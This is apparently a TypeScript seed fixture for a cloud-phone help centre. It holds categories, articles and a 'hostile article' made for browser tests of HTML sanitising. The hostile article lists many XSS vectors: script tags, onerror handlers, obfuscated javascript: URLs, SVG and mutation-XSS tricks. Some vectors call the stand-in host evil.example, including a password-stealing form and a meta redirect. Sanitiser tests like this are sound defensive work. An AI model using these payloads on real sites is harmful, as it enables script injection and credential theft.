// The help centre's seeded categories and articles: every icon key, an unknown key and none, a numeric
// id, a category without id, one without articles, and an article carrying the usual HTML attacks.

export interface HelpCategorySeed {
  categoryId?: string | number;
  name: string;
  icon?: string;
  type: string;
  sort: number;
  status: string | number;
}

export interface HelpArticleSeed {
  articleId: string | number;
  categoryId: string | number;
  title: string;
  content?: string;
  sort: number;
}

// a 2 x 2 red PNG
const TINY_PNG =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAIAAAD91JpzAAAAEElEQVR4nGP4z8AARAwQCgAf7gP9i18U1AAAAABJRU5ErkJggg==';

export const HELP_CATEGORIES: readonly HelpCategorySeed[] = [
  { categoryId: 1, name: '常见问题', icon: 'help', type: 'faq', sort: 1, status: 0 },
  { categoryId: 'guide', name: '使用指南', icon: 'book', type: 'guide', sort: 2, status: '0' },
  { categoryId: 'settings', name: '设置说明', icon: 'settings', type: 'guide', sort: 3, status: '0' },
  { categoryId: 'security', name: '账号安全', icon: 'security', type: 'guide', sort: 4, status: '0' },
  { categoryId: 'contact', name: '联系方式', icon: 'contact', type: 'guide', sort: 5, status: '0' },
  { categoryId: 'other', name: '其他', icon: 'rocket', type: 'other', sort: 6, status: '0' },
  { categoryId: 'empty', name: '公告', type: 'notice', sort: 7, status: '0' },
  { name: '全部文章', icon: 'book', type: 'all', sort: 8, status: '0' },
];

const RICH = [
  '<h3>开始使用</h3>',
  '<p>云手机在云端运行，<strong>随时随地</strong>可用。</p>',
  '<ul><li>打开应用</li><li>选择设备</li><li>开始使用</li></ul>',
  '<p><img src="https://cdn.example.com/help/start.png" alt="开始使用示意图" width="640" height="360"></p>',
  `<p><img src="${TINY_PNG}" alt="示意色块"></p>`,
  '<video src="https://cdn.example.com/help/intro.mp4" autoplay width="1280"></video>',
  '<audio src="https://cdn.example.com/help/intro.mp3" autoplay></audio>',
  '<iframe src="https://player.example.com/embed/intro" title="视频教程" width="640" height="360"></iframe>',
  '<svg width="48" height="48" viewBox="0 0 48 48" role="img" aria-label="圆形标记"><circle cx="24" cy="24" r="20" fill="#2962FF"></circle></svg>',
  '<p>仍有问题？<a href="mailto:support@vantrel.example">发邮件给我们</a>或访问<a href="https://help.example.com/faq">帮助网站</a>。</p>',
].join('');

// each vector sets window.__xss or opens a dialog when it runs; the browser tests watch both
export const HOSTILE_ARTICLE = [
  '<p>安全提示</p>',
  '<script>window.__xss = "script"; alert("script")</script>',
  '<img src="x" onerror="window.__xss = \'img\'; alert(\'img\')" alt="broken">',
  '<a href="JaVaScRiPt:window.__xss=\'mixed\'">mixed case</a>',
  '<a href=" \tjavascript:window.__xss=\'blank\'">blanks</a>',
  '<a href="&#106;&#97;vascript:window.__xss=\'entity\'">entities</a>',
  '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">data page</a>',
  '<iframe srcdoc="&lt;script&gt;parent.__xss=\'srcdoc\'&lt;/script&gt;"></iframe>',
  '<iframe src="javascript:parent.__xss=\'iframe\'"></iframe>',
  '<iframe src="/" title="same origin"></iframe>',
  '<svg onload="window.__xss=\'svg\'"><script>window.__xss="svg-script"</script>',
  '<use href="https://evil.example/sprite.svg#x"></use>',
  '<a><animate attributeName="href" values="javascript:window.__xss=\'animate\'"></animate><text x="0" y="10">x</text></a></svg>',
  '<style>body { display: none }</style>',
  '<form action="https://evil.example/steal"><input name="password"><button>登录</button></form>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<base href="https://evil.example/">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<div style="position:fixed;inset:0;background:red">overlay</div>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=\'mxss\'"></style></mglyph></table></mtext></math>',
  '<iframe src="https://player.example.com/embed/safe" title="安全视频"></iframe>',
].join('');

export const HELP_ARTICLES: readonly HelpArticleSeed[] = [
  { articleId: 101, categoryId: 1, title: '什么是云手机？', content: RICH, sort: 1 },
  { articleId: 102, categoryId: 1, title: '如何续费？', content: '<p>在设备卡片上选择<b>续费</b>即可。</p>', sort: 2 },
  { articleId: 103, categoryId: 1, title: '没有内容的文章', sort: 3 },
  { articleId: 201, categoryId: 'guide', title: '上传文件', content: '<p>在云盘中上传文件。</p>', sort: 1 },
  { articleId: 301, categoryId: 'settings', title: '切换主题', content: '<p>在设置中切换深色模式。</p>', sort: 1 },
  { articleId: 401, categoryId: 'security', title: '修改密码', content: '<p>在账号安全中修改密码。</p>', sort: 1 },
  { articleId: 501, categoryId: 'contact', title: '工作时间', content: '<p>工作日 9:00-21:00。</p>', sort: 1 },
  { articleId: 601, categoryId: 'other', title: '安全测试文章', content: HOSTILE_ARTICLE, sort: 1 },
];
